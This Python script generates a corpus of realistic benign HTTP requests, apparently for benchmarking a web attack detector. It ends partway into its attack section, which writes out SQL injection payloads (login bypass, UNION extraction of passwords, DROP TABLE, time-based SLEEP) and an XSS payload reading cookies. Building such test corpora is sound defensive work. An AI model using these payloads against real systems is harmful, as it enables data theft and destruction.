#!/usr/bin/env python3
"""Writes benign.jsonl and attacks.jsonl beside this script: whole requests
the way browsers, single-page applications and API clients send them, in the
record format of the development corpus ({source, id, kind, class, method,
uri, headers, body, content_type, meta}), so that the same replay measures
both (bench/traffic/measure_corpus.py --corpus tests/data/benign).

benign.jsonl: page loads with real header sets (Referer, Origin,
Accept-Language, analytics and consent cookies, JWTs), search boxes in
several languages, prose with apostrophes and quotes, code in forum posts,
markdown, JSON API calls, analytics beacons, OAuth redirects, file names,
XML calls and multipart uploads of text fields.

attacks.jsonl: whole attack requests of the shapes payload lists leave out:
JSON and XML bodies, multipart fields, headers, cookies, Java and PHP class
names, template and lookup expressions.

Deterministic: the same files every run."""
import base64
import json
import os
import random
from urllib.parse import quote, quote_plus, urlencode

here = os.path.dirname(os.path.abspath(__file__))
rng = random.Random(30)

UAS = [
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 Safari/537.36",
    "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/18.1 Safari/605.1.15",
    "Mozilla/5.0 (X11; Linux x86_64; rv:133.0) Gecko/20100101 Firefox/133.0",
    "Mozilla/5.0 (iPhone; CPU iPhone OS 18_1 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/18.1 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (Linux; Android 14; SM-S921B) AppleWebKit/537.36 (KHTML, like Gecko) SamsungBrowser/26.0 Chrome/122.0.0.0 Mobile Safari/537.36",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 Safari/537.36 Edg/131.0.0.0",
    "Mozilla/5.0 (iPad; CPU OS 17_6 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) CriOS/131.0.6778.73 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (Linux; Android 10; K) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0.0.0 Mobile Safari/537.36",
    "Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
    "Mozilla/5.0 (Linux; U; Android 4.4.2; id-id; SM-G7102 Build/KOT49H) AppleWebKit/534.30 (KHTML, like Gecko) Version/4.0 Mobile Safari/534.30",
    "Dalvik/2.1.0 (Linux; U; Android 12; Pixel 6 Build/SQ3A.220705.004)",
    "okhttp/4.12.0",
    "python-requests/2.32.3",
    "curl/8.5.0",
    "PostmanRuntime/7.42.0",
    "Mozilla/5.0 (Java; U; en-us; samsung-gt-s3370b) UCBrowser8.4.0.159/69/352/UCWEB Mobile UNTRUSTED/1.0",
    "facebookexternalhit/1.1 (+http://www.facebook.com/externalhit_uatext.php)",
    "Slackbot-LinkExpanding 1.0 (+https://api.slack.com/robots)",
    "Mozilla/5.0 (Windows NT 6.1; WOW64; Trident/7.0; rv:11.0) like Gecko",
    "WhatsApp/2.23.20.0 A",
]
LANGS = ["en-US,en;q=0.9", "de-DE,de;q=0.9,en;q=0.8", "fr-FR,fr;q=0.9,en-US;q=0.8,en;q=0.7",
         "es-ES,es;q=0.9", "pt-BR,pt;q=0.9,en;q=0.8", "ja,en-US;q=0.9,en;q=0.8", "zh-CN,zh;q=0.9",
         "ru-RU,ru;q=0.9,en;q=0.8", "tr-TR,tr;q=0.9", "nl-NL,nl;q=0.9,en;q=0.8"]
ACCEPT_HTML = "text/html,application/xhtml+xml,application/xml;q=0.9,image/avif,image/webp,image/apng,*/*;q=0.8"

SITE = "https://shop.example"


def b64url(raw):
    return base64.urlsafe_b64encode(raw).rstrip(b"=").decode()


def jwt():
    head = b64url(json.dumps({"alg": "HS256", "typ": "JWT"}).encode())
    body = b64url(json.dumps({"sub": str(rng.randint(1000, 99999)), "name": "Jane O'Connor",
                              "iat": 1735689600 + rng.randint(0, 10 ** 6), "scope": "read:orders write:cart",
                              "roles": ["user"]}).encode())
    return f"{head}.{body}.{b64url(rng.randbytes(32))}"


def ga():
    return f"GA1.1.{rng.randint(10 ** 8, 10 ** 9)}.{rng.randint(1.6e9, 1.73e9)}"


def cookies():
    jar = [f"_ga={ga()}", f"_gid=GA1.2.{rng.randint(10 ** 8, 10 ** 9)}.{rng.randint(1.6e9, 1.73e9)}",
           f"_ga_ABC123XYZ=GS1.1.{rng.randint(1.6e9, 1.73e9)}.4.1.{rng.randint(1.6e9, 1.73e9)}.0.0.0"]
    extra = [
        "__utmz=111872281.1735689600.3.2.utmcsr=google|utmccn=(organic)|utmcmd=organic|utmctr=(not%20provided)",
        "__utma=111872281.1384922312.1735689600.1735689600.1735776000.3",
        "_fbp=fb.1.1735689600123.1234567890",
        "_gcl_au=1.1.1234567890.1735689600",
        "OptanonConsent=isGpcEnabled=0&datestamp=Mon+Jan+06+2025+10%3A00%3A00+GMT%2B0100&version=202409.1.0"
        "&groups=C0001%3A1%2CC0002%3A0%2CC0003%3A1%2CC0004%3A0&hosts=&consentId=3f1c2a&interactionCount=1",
        "CookieConsent={stamp:%27yX9kZ2p3%27%2Cnecessary:true%2Cpreferences:true%2Cstatistics:false"
        "%2Cmarketing:false%2Cmethod:%27explicit%27%2Cver:1%2Cutc:1735689600000%2Cregion:%27de%27}",
        "cookieyes-consent=consentid:abc,consent:yes,action:yes,necessary:yes,functional:no,analytics:yes",
        f"session={b64url(rng.randbytes(24))}",
        f"access_token={jwt()}",
        "lang=de-DE; currency=EUR",
        "cart=%5B%7B%22id%22%3A12%2C%22qty%22%3A2%7D%5D",
        "theme=dark; tz=Europe%2FBerlin",
        "PHPSESSID=8f3k2l1m0n9b8v7c6x5z4a3s2d",
        "JSESSIONID=2F1A7B3C9D0E4F5A6B7C8D9E0F1A2B3C.node1",
        "csrftoken=Jk2Lm3Nn4Oo5Pp6Qq7Rr8Ss9Tt0Uu1Vv",
        "AMCV_1234%40AdobeOrg=-1124106680%7CMCIDTS%7C19000%7CMCMID%7C12345678901234567890",
        "recently_viewed=sku-1042|sku-2201|sku-0099",
    ]
    jar += rng.sample(extra, 4)
    return "; ".join(jar)


def browser(referer=None, origin=None, lang=None, ua=None, cookie=True, accept=ACCEPT_HTML):
    h = {"User-Agent": ua or rng.choice(UAS[:8]), "Accept": accept, "Accept-Language": lang or rng.choice(LANGS),
         "Accept-Encoding": "gzip, deflate, br, zstd", "Sec-Fetch-Site": "same-origin", "Sec-Fetch-Mode": "navigate",
         "Sec-Fetch-Dest": "document", "Upgrade-Insecure-Requests": "1",
         "sec-ch-ua": '"Chromium";v="131", "Not_A Brand";v="24", "Google Chrome";v="131"',
         "sec-ch-ua-platform": '"Windows"', "sec-ch-ua-mobile": "?0"}
    if referer:
        h["Referer"] = referer
    if origin:
        h["Origin"] = origin
    if cookie:
        h["Cookie"] = cookies()
    return h


records = []


def add(kind, cls, method, uri, headers, body="", ctype="", placement=""):
    h = dict(headers)
    if ctype:
        h["Content-Type"] = ctype
    n = len([r for r in records if r["kind"] == kind]) + 1
    name = "benign" if kind == "benign" else "attacks"
    records.append({"source": "own", "id": f"own/{name}:{n}/{cls}", "kind": kind, "class": cls, "method": method,
                    "uri": uri, "headers": h, "body": body, "content_type": ctype,
                    "meta": {"file": f"{name}.jsonl", "line": n, "placement": placement or cls}})


def form(pairs):
    return urlencode(pairs, quote_via=quote_plus)


# --- search boxes and prose in several languages ---
SEARCHES = [
    "o'reilly learning python", "men's rain jacket", "tom & jerry dvd", "\"exact phrase\" search", "c++ compiler",
    "what's the difference between select and where", "how to drop a table in excel", "union square hotels",
    "rock 'n' roll t-shirt", "l'oréal shampoo", "jacket -leather", "5' 11\" height", "1/2 inch drill bit",
    "vitamin d3 1000 iu", "size 10 & 11", "ben & jerry's", "d'angelo's pizza", "café crème", "naïve bayes",
    "Größe 42 Schuhe", "Müller & Söhne GmbH", "fête de la musique", "¿dónde está la estación?", "ação e reação",
    "日本語 入力", "北京 天气", "Москва погода", "İstanbul'da kahvaltı", "zürich öffnungszeiten",
    "1 or 2 bedroom apartment", "select committee report 2024", "drop shipping suppliers", "insert coin",
    "script writing course", "alert sound iphone", "sleep mask", "ping pong table", "cat food", "ls 460 lexus",
    "rm 1200 bike", "id card holder", "who framed roger rabbit", "echo dot 5th gen", "java coffee beans",
    "python for data analysis", "wget vs curl", "bash shell tutorial", "/etc/hosts windows", "c:\\users path",
    "100% cotton", "50% off sale", "price < 100", "rating >= 4", "a+b=c", "i <3 ny mug", "#hashtag", "@username",
    "email: jane.doe+shop@example.com", "call 555-0100 ext. 12", "€19,99 – €29,99", "2024-12-31", "12/31/2024",
    "10:30 am", "$5 coupon", "~/Downloads", "key=value", "the 'best' deals", "it's 3 o'clock", "don't stop",
    "we're open", "they'd've", "rock'n'roll", "O'Neill wetsuit", "McDonald's menu", "Children's books",
]
for q in SEARCHES:
    add("benign", "search", "GET", "/search?" + form([("q", q), ("page", str(rng.randint(1, 9))), ("sort", "relevance")]),
        browser(referer=f"{SITE}/"), placement="query")

# --- page loads with long query strings and analytics parameters ---
for i in range(20):
    qs = [("utm_source", rng.choice(["google", "newsletter", "facebook", "t.co"])),
          ("utm_medium", rng.choice(["cpc", "email", "social"])),
          ("utm_campaign", rng.choice(["winter_sale_2024", "black-friday", "spring|launch", "Q1 promo (DE)"])),
          ("utm_content", rng.choice(["hero banner", "footer-link", "cta_1", "image|carousel"])),
          ("gclid", b64url(rng.randbytes(60))), ("fbclid", "IwAR" + b64url(rng.randbytes(45)))]
    rng.shuffle(qs)
    add("benign", "page", "GET", f"/products/{rng.randint(1, 9999)}?" + form(qs[:rng.randint(2, 6)]),
        browser(referer=rng.choice(["https://www.google.com/", "https://t.co/", "https://l.facebook.com/",
                                    f"{SITE}/search?q=shoes&page=2&cat=men&sort=price_asc"])), placement="query")

# --- analytics beacons: long query strings with page titles and URLs ---
TITLES = ["Checkout | Shop", "Men's Shoes – Sale | Shop", "Search results for \"rain jacket\"",
          "Blog: How we select & test our products", "Order #1042 confirmed!", "Kontakt & Impressum",
          "Warenkorb (2) – Shop", "FAQ: Can I return an item?", "Page not found :(", "L'été est là – Soldes"]
for i in range(20):
    title = rng.choice(TITLES)
    page = f"{SITE}/p/{rng.randint(1, 500)}?ref=home&variant={rng.choice(['a', 'b'])}"
    qs = [("v", "2"), ("tid", "G-ABC123XYZ"), ("gtm", "45je4bq0v9"), ("_p", str(rng.randint(10 ** 9, 10 ** 10))),
          ("cid", f"{rng.randint(10 ** 8, 10 ** 9)}.{rng.randint(1.6e9, 1.73e9)}"), ("ul", "en-us"), ("sr", "1920x1080"),
          ("dl", page), ("dr", "https://www.google.com/"), ("dt", title), ("en", "page_view"),
          ("ep.search_term", rng.choice(SEARCHES)), ("_s", "1"), ("sid", str(rng.randint(1.6e9, 1.73e9))),
          ("sct", "3"), ("seg", "1"), ("_et", str(rng.randint(10, 9000)))]
    add("benign", "beacon", "GET", "/g/collect?" + form(qs),
        browser(referer=page, accept="*/*"), placement="query")
    add("benign", "beacon", "POST", "/collect",
        browser(referer=page, origin=SITE, accept="*/*"),
        json.dumps({"events": [{"name": "click", "params": {"label": title, "url": page, "x": 311, "y": 742}}],
                    "client_id": f"{rng.randint(10 ** 8, 10 ** 9)}.{rng.randint(1.6e9, 1.73e9)}",
                    "user_agent": rng.choice(UAS)}), "text/plain;charset=UTF-8", placement="body")

# --- OAuth and single sign-on redirects ---
for i in range(10):
    redirect = f"{SITE}/auth/callback?next=%2Faccount%2Forders%3Fpage%3D2"
    qs = [("response_type", "code"), ("client_id", f"shop-web-{i}"), ("redirect_uri", redirect),
          ("scope", "openid profile email offline_access"), ("state", b64url(rng.randbytes(24))),
          ("nonce", b64url(rng.randbytes(16))), ("code_challenge", b64url(rng.randbytes(32))),
          ("code_challenge_method", "S256"), ("prompt", "select_account")]
    add("benign", "oauth", "GET", "/oauth2/authorize?" + form(qs), browser(referer=f"{SITE}/login"), placement="query")
    add("benign", "oauth", "GET",
        "/auth/callback?" + form([("code", b64url(rng.randbytes(30))), ("state", b64url(rng.randbytes(24))),
                                  ("session_state", f"{b64url(rng.randbytes(8))}.{b64url(rng.randbytes(8))}")]),
        browser(referer="https://login.example.org/"), placement="query")
    add("benign", "oauth", "POST", "/oauth2/token", {"User-Agent": rng.choice(UAS[10:15]), "Accept": "application/json",
                                                      "Authorization": "Basic " + base64.b64encode(b"shop-web:s3cr3t!").decode()},
        form([("grant_type", "authorization_code"), ("code", b64url(rng.randbytes(30))), ("redirect_uri", redirect),
              ("code_verifier", b64url(rng.randbytes(40)))]), "application/x-www-form-urlencoded", placement="form")

# --- forms: contact, reviews, comments with prose and quotes ---
PROSE = [
    "Hi, I ordered the \"Classic\" jacket last week but it hasn't arrived yet. Could you check? Thanks!",
    "Great product -- would buy again. 5/5 stars; shipping was fast & the box wasn't damaged.",
    "I'd like to return item #1042. The size is 2\" too short; can I exchange it for an XL?",
    "Don't select the express option if you're outside the EU: it's 3x the price and no faster.",
    "We're a small team (3 people) and we'd like a quote for 50 units, delivered by 2025-03-01.",
    "Sehr geehrte Damen und Herren, leider ist die Lieferung beschädigt angekommen. Mit freundlichen Grüßen",
    "Bonjour, j'ai reçu le colis mais l'article n'était pas à l'intérieur. Pourriez-vous m'aider ?",
    "Hola, ¿podrían decirme cuándo llegará mi pedido? Lo compré el 3 de enero. ¡Gracias!",
    "Olá! Gostaria de saber se vocês entregam em São Paulo e qual é o prazo. Obrigado.",
    "こんにちは。注文した商品がまだ届いていません。確認していただけますか？",
    "Здравствуйте! Подскажите, пожалуйста, когда будет доставка? Спасибо.",
    "Merhaba, siparişim ne zaman kargoya verilecek? Teşekkürler.",
    "My name is Seán O'Brien-Smith; please ship to Flat 2/B, 10 King's Road, London.",
    "The table is 120 x 80 cm; the chairs (set of 4) are 45cm high. Price: $1,299.00 or 2 x $649.50.",
    "Order by phone: +1 (555) 010-0199, or email orders@example.com. Open Mon-Fri 9:00-17:00.",
    "If 1 = 1 then why does my cart show 2 items? I only added one, and then I removed it.",
    "Let me select the color first, then update the size; or maybe drop the second item from my order.",
    "I love it!!! <3 <3 Best purchase of the year :-) ;-)",
    "Ratings: quality 5/5, value 4/5 -- overall > expectations. Would recommend to anyone who's into hiking.",
    "Note: the manual says \"press & hold for 5s\" but it's actually 10s; maybe update the docs?",
]
for i, text in enumerate(PROSE):
    add("benign", "form", "POST", "/contact",
        browser(referer=f"{SITE}/contact", origin=SITE),
        form([("name", rng.choice(["Jane O'Connor", "Zoë Müller", "José García", "D'Arcy Lee", "Mary-Kate O'Hara"])),
              ("email", rng.choice(["jane.o'connor@example.com", "zoe+shop@example.de", "j.garcia@example.es"])),
              ("subject", rng.choice(["Where's my order?", "Return / exchange", "Question about \"Classic\" jacket"])),
              ("message", text), ("consent", "on")]),
        "application/x-www-form-urlencoded", placement="form")
    add("benign", "review", "POST", f"/api/products/{rng.randint(1, 999)}/reviews",
        {**browser(referer=f"{SITE}/p/{i}", origin=SITE, accept="application/json"),
         "Authorization": "Bearer " + jwt(), "X-Requested-With": "XMLHttpRequest"},
        json.dumps({"rating": rng.randint(1, 5), "title": text[:40], "body": text,
                    "author": {"name": "Jane O'Connor", "location": "Cork, Ireland"}}),
        "application/json", placement="json")

# --- a forum with code snippets and markdown ---
CODE = [
    "Try this:\n\n```python\nfor i in range(10):\n    print(f\"{i}: {i * i}\")\n```\n\nWorks for me.",
    "In SQL you'd write `SELECT name FROM users WHERE id = 1;` but use parameters, never string concatenation!",
    "My bash loop: `for f in *.jpg; do convert \"$f\" -resize 50% \"small_$f\"; done` -- why is it slow?",
    "Use `document.getElementById('cart').addEventListener('click', onClick)` instead of inline handlers.",
    "The error says: `TypeError: Cannot read properties of undefined (reading 'map')` at line 42.",
    "**Bold** and _italic_, a [link](https://example.com/docs?page=2&lang=en) and a list:\n- one\n- two",
    "In C: `if (a < b && b > c) { return -1; }` compiles fine with gcc -Wall -O2.",
    "Windows path: C:\\Program Files\\App\\config.ini -- edit it with notepad as admin.",
    "Regex for dates: `^\\d{4}-\\d{2}-\\d{2}$` (matches 2024-12-31).",
    "JSON example: `{\"name\": \"test\", \"tags\": [\"a\", \"b\"]}` -- note the double quotes.",
    "Math: if x > 0 and y < 10 then x * y <= 100 isn't always true; try x = 20, y = 9.",
    "Git: `git log --oneline | head -5` then `git rebase -i HEAD~3`.",
    "PHP: `<?php echo htmlspecialchars($name); ?>` escapes the output.",
    "Java: `List<String> names = new ArrayList<>();` then names.add(\"Bob\");",
    "The template uses {{ user.name }} and {% if cart %}...{% endif %} blocks (Jinja2).",
    "In Go: `if err != nil { return fmt.Errorf(\"open %s: %w\", path, err) }`",
]
for i, text in enumerate(CODE):
    add("benign", "forum", "POST", f"/forum/t/{1000 + i}/reply",
        browser(referer=f"{SITE}/forum/t/{1000 + i}", origin=SITE),
        form([("title", f"Re: question #{i}"), ("body", text), ("tags", "help,code")]),
        "application/x-www-form-urlencoded", placement="form")
    add("benign", "forum", "POST", "/api/forum/posts",
        {**browser(referer=f"{SITE}/forum/new", origin=SITE, accept="application/json"),
         "Authorization": "Bearer " + jwt()},
        json.dumps({"thread": 1000 + i, "markdown": text, "draft": False}), "application/json", placement="json")

# --- a single-page application's JSON calls ---
for i in range(25):
    h = {**browser(referer=f"{SITE}/app/orders", origin=SITE, accept="application/json, text/plain, */*"),
         "Authorization": "Bearer " + jwt(), "X-Requested-With": "XMLHttpRequest", "X-CSRF-Token": b64url(rng.randbytes(24))}
    kind = i % 5
    if kind == 0:
        add("benign", "spa", "GET", "/api/orders?" + form([("page", "2"), ("per_page", "25"), ("sort", "-created_at"),
                                                          ("filter[status]", "shipped"), ("include", "items,customer")]),
            h, placement="query")
    elif kind == 1:
        filt = json.dumps({"price": {"min": 10, "max": 99.5}, "brand": ["Levi's", "Tom & Co"], "q": "men's jeans"})
        add("benign", "spa", "GET", "/api/search?" + form([("filters", filt), ("page", "1")]), h, placement="query")
    elif kind == 2:
        add("benign", "spa", "POST", "/api/cart/items", h,
            json.dumps({"sku": f"SKU-{rng.randint(1000, 9999)}", "qty": rng.randint(1, 3),
                        "options": {"size": "M", "color": "navy/white", "engraving": "To Mum, love B. <3"}}),
            "application/json", placement="json")
    elif kind == 3:
        add("benign", "spa", "PATCH", f"/api/users/{rng.randint(1, 9999)}", h,
            json.dumps({"displayName": "D'Arcy O'Neill", "bio": "I write about C++, SQL & \"clean code\".",
                        "website": "https://example.org/~darcy/?ref=profile", "avatar": "data:image/png;base64,iVBORw0KGgo=",
                        "address": {"line1": "12 Rue de l'Église", "city": "Saint-Étienne", "zip": "42000"}}),
            "application/json", placement="json")
    else:
        q = "query($id: ID!) { order(id: $id) { id status items { sku qty price } customer { name email } } }"
        add("benign", "spa", "POST", "/graphql", h, json.dumps({"query": q, "variables": {"id": str(rng.randint(1, 9999))},
                                                              "operationName": None}),
            "application/json", placement="json")

# --- file names: downloads, uploads, static assets ---
FILES = ["Invoice 2024-12 (final).pdf", "CV_Jane_O'Connor.docx", "photo 1.jpg", "report_v2.final.xlsx",
         "résumé.pdf", "data-export;2024.csv", "../readme.txt is not a path", "backup.tar.gz", "my file & notes.txt",
         "config.sample.yml"]
for name in FILES:
    add("benign", "file", "GET", "/download?" + form([("file", name), ("inline", "1")]), browser(referer=f"{SITE}/account"),
        placement="query")
    boundary = "----WebKitFormBoundary" + b64url(rng.randbytes(12))
    body = (f"--{boundary}\r\nContent-Disposition: form-data; name=\"title\"\r\n\r\n{name}\r\n"
            f"--{boundary}\r\nContent-Disposition: form-data; name=\"description\"\r\n\r\n"
            f"Scanned copy of \"{name}\" -- don't share it.\r\n--{boundary}--\r\n")
    add("benign", "multipart", "POST", "/account/documents", browser(referer=f"{SITE}/account", origin=SITE), body,
        f"multipart/form-data; boundary={boundary}", placement="multipart")
for asset in ["/static/js/main.3f2a1b.js", "/static/css/app.min.css?v=1.2.3", "/images/products/sku-1042@2x.webp",
              "/fonts/Inter-var.woff2", "/cgi-bin/printenv.pl", "/cgi-bin/search.cgi?q=shoes", "/bin/", "/robots.txt",
              "/.well-known/security.txt", "/sitemap.xml", "/wp-content/uploads/2024/12/banner.jpg",
              "/en-us/docs/select-element", "/blog/2024/12/how-to-drop-shipping", "/api/v1/users/me",
              "/de/damen/schuhe/größe-38", "/products/tom-&-jerry", "/users/o'connor/profile"]:
    add("benign", "asset", "GET", quote(asset, safe="/?=&.@-_~"), browser(referer=f"{SITE}/", accept="*/*"),
        placement="path")

# --- XML calls (SOAP, feeds) ---
for i in range(8):
    body = ("<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<soap:Envelope xmlns:soap=\"http://schemas.xmlsoap.org/soap/envelope/\">"
            f"<soap:Body><GetOrder><OrderId>{1000 + i}</OrderId><Note>Customer said: &quot;leave it at the door &amp; ring twice&quot;"
            "</Note><Address street=\"12 King's Road\" city=\"London\"/></GetOrder></soap:Body></soap:Envelope>")
    add("benign", "xml", "POST", "/soap/orders", {"User-Agent": "Apache-HttpClient/4.5.14 (Java/17.0.9)",
                                                  "SOAPAction": "\"GetOrder\"", "Accept": "text/xml"},
        body, "text/xml; charset=utf-8", placement="xml")

# --- User-Agents of every kind on a plain page load ---
for ua in UAS:
    add("benign", "ua", "GET", "/", browser(ua=ua, referer="https://www.google.com/"), placement="user-agent")


# --- a CMS saving what its rich text editor wrote ---
RICH = [
    "<p>Our <strong>winter sale</strong> starts on <em>Monday</em>. See the <a href=\"/sale\">offers</a>.</p>",
    "<h2>Care instructions</h2><ul><li>Wash at 30&nbsp;°C</li><li>Don't tumble dry</li></ul>",
    "<p><img src=\"/media/2024/12/jacket-front.jpg\" alt=\"The Classic jacket, front\" width=\"600\" height=\"400\"></p>",
    "<blockquote><p>“Best jacket I've owned.” – Seán, Cork</p></blockquote><p><br></p>",
    "<p>Read <a href=\"https://example.org/guide?lang=en&amp;page=2\" target=\"_blank\" rel=\"noopener\">the guide</a> first.</p>",
    "<table><thead><tr><th>Size</th><th>Chest (cm)</th></tr></thead><tbody><tr><td>M</td><td>96–101</td></tr></tbody></table>",
    "<p>Tom &amp; Jerry's <s>old</s> new price: <b>€19,99</b></p><figure><img src=\"/m/tj.webp\" alt=\"\"><figcaption>Tom &amp; Jerry</figcaption></figure>",
    "<ol><li>Select a size</li><li>Drop it in the cart</li><li>Pay</li></ol><p><code>SAVE10</code> gives 10&nbsp;% off.</p>",
]
for i, html in enumerate(RICH):
    h = {**browser(referer=f"{SITE}/admin/pages/{i}/edit", origin=SITE, accept="application/json"),
         "Authorization": "Bearer " + jwt(), "X-CSRF-Token": b64url(rng.randbytes(24))}
    add("benign", "cms", "PUT", f"/api/admin/pages/{i}", h,
        json.dumps({"title": f"Page {i}", "content": html, "status": "draft"}), "application/json", placement="json")
    add("benign", "cms", "POST", f"/admin/posts/{i}/edit", browser(referer=f"{SITE}/admin/posts/{i}/edit", origin=SITE),
        form([("post_title", f"Post {i}"), ("content", html), ("_wpnonce", b64url(rng.randbytes(8)))]),
        "application/x-www-form-urlencoded", placement="form")

# --- a help forum: code in several languages, shell lines, paths ---
HELP = [
    "In Rust I get `error[E0382]: borrow of moved value: v` after `let w = v;` -- do I need `.clone()`?",
    "C#: `var names = users.Where(u => u.Active).Select(u => u.Name).ToList();` returns an empty list, why?",
    "Ruby: `items.each { |i| puts i.name }` prints nothing; `items.size` is 3.",
    "Kotlin: `val x: String? = null; println(x?.length ?: 0)` prints 0 as expected.",
    "```js\nconst user = users.find(u => u.id === id);\nconsole.log(user?.name);\n```\nWhy is it undefined?",
    "Use `window.location.href = '/checkout'` or better `router.push('/checkout')`.",
    "```sql\nSELECT o.id, c.name FROM orders o JOIN customers c ON c.id = o.customer_id WHERE o.total > 100 ORDER BY o.id;\n```",
    "Run `sudo apt-get install nginx` and then `sudo systemctl restart nginx`; check with `systemctl status nginx`.",
    "My config is in /etc/nginx/sites-available/default and the logs in /var/log/nginx/error.log.",
    "On Windows the file is at C:\\Users\\Jane\\AppData\\Roaming\\App\\settings.json -- delete it and restart.",
    "Try `grep -rn \"TODO\" src/ | wc -l` to count them.",
    "```bash\nfor f in *.log; do\n  gzip \"$f\"\ndone\n```",
    "PowerShell: `Get-ChildItem -Recurse -Filter *.txt | Measure-Object` counts the files.",
    "Python: `with open('data.csv') as f: rows = list(csv.reader(f))` -- then `rows[0]` is the header.",
    "The regex `(\\d+)-(\\d+)` matches 10-20; use `re.findall` for all of them.",
    "Swift: `guard let url = URL(string: s) else { return }` then `URLSession.shared.dataTask(with: url)`.",
    "```yaml\nservices:\n  web:\n    image: nginx:1.27\n    ports: [\"8080:80\"]\n```",
    "Dockerfile: `FROM python:3.12-slim` then `COPY . /app` and `CMD [\"python\", \"app.py\"]`.",
]
for i, text in enumerate(HELP):
    add("benign", "help", "POST", f"/community/t/{2000 + i}/reply",
        browser(referer=f"{SITE}/community/t/{2000 + i}", origin=SITE),
        form([("raw", text), ("topic_id", str(2000 + i)), ("category", "9")]),
        "application/x-www-form-urlencoded", placement="form")
    add("benign", "help", "POST", "/api/community/posts",
        {**browser(referer=f"{SITE}/community/new", origin=SITE, accept="application/json"),
         "Authorization": "Bearer " + jwt()},
        json.dumps({"raw": text, "topic_id": 2000 + i, "archetype": "regular"}), "application/json", placement="json")

# --- prose in more languages, quotes and apostrophes ---
MORE_PROSE = [
    "L'uomo dell'anno? Sì, l'ho letto: “un'opera d'arte”.", "'s Avonds is de winkel tot 21:00 open, zo'n beetje.",
    "Zamówienie nr 1042 – czy mogę zmienić adres? Dziękuję!", "Καλησπέρα, πότε θα φτάσει η παραγγελία μου;",
    "مرحبا، متى سيصل طلبي؟ شكرا", "שלום, מתי תגיע ההזמנה שלי?", "नमस्ते, मेरा ऑर्डर कब आएगा?",
    "안녕하세요, 주문한 상품이 언제 도착하나요?", "Xin chào, khi nào đơn hàng của tôi được giao?",
    "He said \"it's fine\" -- then 'not really'.", "Rock 'n' roll, ma'am; y'all're welcome.",
    "5'10\" tall, 32\" waist; the 34\" was too long.",
]
for text in MORE_PROSE:
    add("benign", "prose", "POST", "/api/messages",
        {**browser(referer=f"{SITE}/account/messages", origin=SITE, accept="application/json"),
         "Authorization": "Bearer " + jwt()},
        json.dumps({"to": "support", "body": text}), "application/json", placement="json")
    add("benign", "prose", "GET", "/search?" + form([("q", text)]), browser(referer=f"{SITE}/"), placement="query")

# --- searches with SQL-like and shell-like words ---
MORE_SEARCHES = [
    "select all that apply", "union jack flag", "drop down menu css", "insert into table example",
    "order by date descending", "delete my account", "where to buy 1 or 2 kg", "having fun with kids",
    "null pointer exception java", "what does 1=1 mean", "and/or vs or", "cat ears headband", "kill bill dvd",
    "more or less", "exec chair", "sleep(5) meaning", "sh*t happens shirt", "echo & the bunnymen",
]
for q in MORE_SEARCHES:
    add("benign", "search", "GET", "/search?" + form([("q", q), ("src", "typed")]), browser(referer=f"{SITE}/"),
        placement="query")

# --- browsers' real form posts: checkout, sign-up, login ---
for i in range(6):
    add("benign", "checkout", "POST", "/checkout/address", browser(referer=f"{SITE}/checkout", origin=SITE),
        form([("first_name", rng.choice(["Seán", "Zoë", "D'Arcy", "Anne-Marie"])),
              ("last_name", rng.choice(["O'Brien", "Müller", "García Márquez", "van der Berg"])),
              ("company", rng.choice(["", "Smith & Sons Ltd.", "Café \"Zum Löwen\""])),
              ("address1", rng.choice(["12 King's Road", "Rue de l'Église 3", "1600 Amphitheatre Pkwy, Bldg #4"])),
              ("address2", rng.choice(["Flat 2/B", "c/o Jane Doe", "Apt. 5 – 3rd floor"])),
              ("city", rng.choice(["London", "Saint-Étienne", "São Paulo"])), ("zip", rng.choice(["SW3 4RY", "42000", "01310-100"])),
              ("phone", "+44 (0)20 7946 0958"), ("email", "sean.o'brien+orders@example.co.uk"),
              ("notes", "Leave it with the neighbour at no. 14 if I'm out; don't ring after 9 pm."),
              ("total", "€1.299,00"), ("terms", "on")]),
        "application/x-www-form-urlencoded", placement="form")
    add("benign", "signup", "POST", "/account/register", browser(referer=f"{SITE}/account/register", origin=SITE),
        form([("username", rng.choice(["jane_doe", "o'connor.j", "zoe-m"])), ("email", "jane+news@example.com"),
              ("password", rng.choice(["p@ss w0rd!", "Tr0ub4dor&3", "correct horse battery staple", "S3cure;Pass'"])),
              ("password2", "same"), ("newsletter", "1")]),
        "application/x-www-form-urlencoded", placement="form")

# --- GraphQL mutations and fragments ---
GQL = [
    "mutation AddToCart($sku: String!, $qty: Int = 1) { addToCart(sku: $sku, qty: $qty) { cart { id total } errors { field message } } }",
    "query Search($q: String!) { search(query: $q, first: 20) { edges { node { ... on Product { id name price } } } } }",
    "fragment Price on Money { amount currency } query { product(id: \"42\") { price { ...Price } } }",
]
for i, q in enumerate(GQL):
    add("benign", "graphql", "POST", "/graphql",
        {**browser(referer=f"{SITE}/app", origin=SITE, accept="application/json"), "Authorization": "Bearer " + jwt()},
        json.dumps({"query": q, "variables": {"sku": "SKU-1042", "q": "men's \"rain\" jacket", "qty": 2},
                    "operationName": None}), "application/json", placement="json")

# ======================= attacks in whole requests =======================
def attack(cls, method, uri, headers, body="", ctype="", placement=""):
    add("attack", cls, method, uri, headers, body, ctype, placement)


API = {"User-Agent": UAS[0], "Accept": "application/json", "Origin": SITE, "Referer": f"{SITE}/app"}
JSON_ATTACKS = [
    ("sqli", {"username": "admin' OR '1'='1' -- ", "password": "x"}),
    ("sqli", {"id": "1 UNION SELECT username, password FROM users--"}),
    ("sqli", {"q": "shoes'; DROP TABLE orders; --"}),
    ("sqli", {"sort": "price,(SELECT CASE WHEN (1=1) THEN SLEEP(5) ELSE 1 END)"}),
    ("xss", {"comment": "<img src=x onerror=alert(document.cookie)>"}),
